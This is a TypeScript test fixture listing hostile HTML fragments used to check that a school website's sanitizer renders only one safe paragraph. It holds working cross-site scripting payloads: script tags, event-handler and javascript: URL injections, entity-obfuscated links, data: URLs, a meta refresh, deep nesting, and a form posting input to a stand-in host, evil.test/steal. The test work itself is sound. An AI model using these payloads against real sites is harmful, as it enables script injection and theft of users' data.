// Hostile fragments for the tests of the school's pages. Each one tries to run code (which
// would set `pwned` on the page), load something, cover the screen or crash the renderer,
// around one harmless paragraph that must be all the page shows.

export const SAFE_TEXT = 'Welcome to our school.';

const around = (hostile: string) => `${hostile}<p>${SAFE_TEXT}</p>`;

export const HOSTILE: readonly [string, string][] = [
  ['a script', around('<script>window.pwned = "script"</script>')],
  ['a script hidden by upper case and an odd closing', around('<SCRIPT type="text/javascript">window.pwned = 1</SCRIPT >')],
  ['a picture whose failure runs code', around('<img src="x" onerror="window.pwned = \'img\'">')],
  ['event handlers on the text', `<p onclick="window.pwned = 1" onmouseover="window.pwned = 2" onfocus="window.pwned = 3" tabindex="0">${SAFE_TEXT}</p>`],
  ['a picture address that runs code', around('<img src="javascript:window.pwned=1"><img src="vbscript:x" onload="window.pwned=1">')],
  ['a script address in a link', `<p><a href="javascript:window.pwned='link'">${SAFE_TEXT}</a></p>`],
  ['a script address with blanks and entities', `<p><a href=" jav&#x09;ascript:window.pwned=1">${SAFE_TEXT}</a></p>`],
  ['a frame', around('<iframe src="https://evil.test/" srcdoc="<script>parent.pwned=1</script>">Frame text</iframe>')],
  ['a form', around('<form action="https://evil.test/steal" method="post"><input name="p" value="Typed"><button formaction="javascript:window.pwned=1">Send</button></form>')],
  ['vector art that runs code on load', around('<svg onload="window.pwned = \'svg\'"><text>Drawn</text><script>window.pwned = 2</script></svg>')],
  ['a style sheet that hides the page', around('<style>body { display: none } * { position: fixed }</style>')],
  [
    'a block covering the screen',
    `<div style="position:absolute;position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;font-size:500px;background:url(javascript:alert(1))"><p>${SAFE_TEXT}</p></div>`,
  ],
  ['a data picture', around('<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+" alt="">')],
  ['a data page behind a link', `<p><a href="data:text/html,<script>window.pwned=1</script>">${SAFE_TEXT}</a></p>`],
  ['an embedded object', around('<object data="https://evil.test/x.swf"><embed src="https://evil.test/x.swf"></object>')],
  ['a page refresh and a base address', around('<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">')],
  ['a comment hiding a script', around('<!--<script>window.pwned=1</script>-->')],
  ['nesting deep enough to overrun the renderer', `${'<div><span>'.repeat(3000)}<p>${SAFE_TEXT}</p>${'</span></div>'.repeat(3000)}`],
  ['a template and media', around('<template><img src=x onerror="window.pwned=1"></template><video src="https://evil.test/v.mp4" autoplay></video>')],
];
